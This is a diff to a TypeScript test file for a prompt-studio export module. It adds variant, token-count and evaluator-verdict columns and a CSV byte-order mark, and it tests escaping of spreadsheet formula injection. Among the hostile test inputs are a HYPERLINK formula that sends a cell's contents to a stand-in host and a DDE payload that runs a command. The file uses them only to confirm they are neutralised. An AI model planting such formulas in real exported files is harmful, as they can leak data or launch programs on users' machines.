@@ -1,6 +1,8 @@
 import { describe, expect, it } from 'vitest';
 import type { RunJob } from '../studio/model/runJob';
 import {
+  CSV_BOM,
+  csvFile,
   csvText,
   DEFAULT_OPTIONS,
   exportedDetail,
@@ -44,6 +46,7 @@ const input: ExportInput = {
   scenarioName: 'Demo',
   exportedAtIso: '2026-01-02T03:04:05.678Z',
   promptTemplate: 'Hello {{ name }} and {name}',
+  variants: [{ id: 'v1', label: 'v1', text: 'Hello {{ name }} and {name}' }],
   promptParameters: { name: 'Ann' },
   modelParameters: { temperature: 0.2 },
   results,
@@ -73,6 +76,11 @@ describe('run rows', () => {
       'rating_score',
       'rating_label',
       'rating_notes',
+      'variant_id',
+      'variant_name',
+      'input_tokens',
+      'output_tokens',
+      'evaluator_verdicts',
     ]);
     expect(rows[0]).toMatchObject({
       run_id: 'run_001',
@@ -100,7 +108,84 @@ describe('run rows', () => {
   ])('option %j drops %j', (off, cols) => {
     const keys = Object.keys(runRows(input, { ...DEFAULT_OPTIONS, ...off })[0]);
     for (const c of cols) expect(keys).not.toContain(c);
-    expect(keys).toHaveLength(19 - cols.length);
+    expect(keys).toHaveLength(24 - cols.length);
+  });
+
+  it('gives each row the prompt, variant, tokens and verdicts of the result it holds', () => {
+    const cell = (variantId: string | undefined, extra: Partial<RunJob> = {}): RunJob => ({
+      key: 'oa::gpt',
+      providerId: 'oa',
+      modelId: 'gpt',
+      variantId,
+      status: 'completed',
+      outputText: 'ok',
+      ...extra,
+    });
+    const two: ExportInput = {
+      ...input,
+      // The editor holds the active variant, v2.
+      promptTemplate: 'Bye {name}',
+      variants: [
+        { id: 'v1', label: 'Greeting', text: 'Hi {{ name }}' },
+        { id: 'v2', label: 'v2', text: 'Bye {name}' },
+      ],
+      results: [
+        cell('v1', {
+          usage: { inputTokens: 5, outputTokens: 7 },
+          eval: {
+            passed: false,
+            results: [
+              { name: 'says hi', passed: true, message: 'Contains match' },
+              { name: 'short', passed: false, message: 'Too long' },
+            ],
+          },
+        }),
+        cell('v2', { usage: { inputTokens: 0, outputTokens: 3 } }),
+        // Restored from a scenario saved before results knew their variant.
+        cell(undefined),
+      ],
+    };
+    const pick = (r: Record<string, unknown>) => [
+      r.prompt_template,
+      r.prompt_compiled,
+      r.variant_id,
+      r.variant_name,
+      r.input_tokens,
+      r.output_tokens,
+      r.evaluator_verdicts,
+    ];
+    expect(runRows(two, DEFAULT_OPTIONS).map(pick)).toEqual([
+      [
+        'Hi {{ name }}',
+        'Hi Ann',
+        'v1',
+        'Greeting',
+        5,
+        7,
+        [
+          { rule: 'says hi', passed: true },
+          { rule: 'short', passed: false },
+        ],
+      ],
+      ['Bye {name}', 'Bye Ann', 'v2', 'v2', 0, 3, null],
+      ['Bye {name}', 'Bye Ann', null, null, null, null, null],
+    ]);
+
+    const rows = runRows(two, { ...DEFAULT_OPTIONS, includeRawOutput: false, includeModelParams: false });
+    const doc = JSON.parse(exportJson(two, DEFAULT_OPTIONS, rows)) as { runs: Array<Record<string, unknown>> };
+    expect(doc.runs[0].evaluator_verdicts).toEqual([
+      { rule: 'says hi', passed: true },
+      { rule: 'short', passed: false },
+    ]);
+    const csvRow = csvText(rows).split('\n')[1];
+    expect(csvRow.endsWith(',Hi {{ name }},Hi Ann,,,,v1,Greeting,5,7,says hi: pass; short: fail')).toBe(true);
+    expect(sheetTable(rows).cells[0].slice(-5)).toEqual([
+      'v1',
+      'Greeting',
+      5,
+      7,
+      '[{"rule":"says hi","passed":true},{"rule":"short","passed":false}]',
+    ]);
   });
 
   it.each([
@@ -191,6 +276,47 @@ describe('CSV', () => {
         [3, 2],
       ],
     });
+  });
+
+  // Cells that open as formulas in spreadsheet programs; the text is kept, behind a quote.
+  it.each([
+    ['=HYPERLINK("http://x?d="&A1,"Click")', `"'=HYPERLINK(""http://x?d=""&A1,""Click"")"`],
+    ['=1+1', `"'=1+1"`],
+    ['+1', `"'+1"`],
+    ['-1+2', `"'-1+2"`],
+    ['@SUM(A1)', `"'@SUM(A1)"`],
+    ['\t=1', `"'\t=1"`],
+    ['\r=1', `"'\r=1"`],
+    ["=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`],
+    ['-2,3', `"'-2,3"`],
+  ])('hostile field %j is written %j', (v, out) => expect(csvText([{ c: v }])).toBe(`c\n${out}`));
+
+  it.each([
+    ['a=1', 'a=1'],
+    [' =1', ' =1'],
+    ["'=1", "'=1"],
+  ])('harmless field %j stays %j', (v, out) => expect(csvText([{ c: v }])).toBe(`c\n${out}`));
+
+  it('neutralises every column a model, scenario or prompt fills', () => {
+    const hostile: ExportInput = {
+      ...input,
+      scenarioName: '=evil()',
+      promptTemplate: '+1',
+      variants: [],
+      results: [{ key: '@a::-b', providerId: '@a', modelId: '-b', status: 'failed', error: '=err' }],
+      label: () => '=label',
+    };
+    const line = csvText(runRows(hostile, DEFAULT_OPTIONS)).split('\n')[1];
+    const fields = line.match(/"(?:[^"]|"")*"|[^,]*/g) ?? [];
+    for (const f of fields) expect(f).not.toMatch(/^"?[=+\-@\t\r]/);
+    expect(line).toContain(`"'=evil()"`);
+    expect(line).toContain(`"'-b"`);
+  });
+
+  it('starts the file with a byte-order mark', () => {
+    const file = csvFile([{ name: 'Zoë' }]);
+    expect(file).toBe(`${CSV_BOM}name\nZoë`);
+    expect([...new TextEncoder().encode(file).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
   });
 
   it('holds only the runs table', () => {
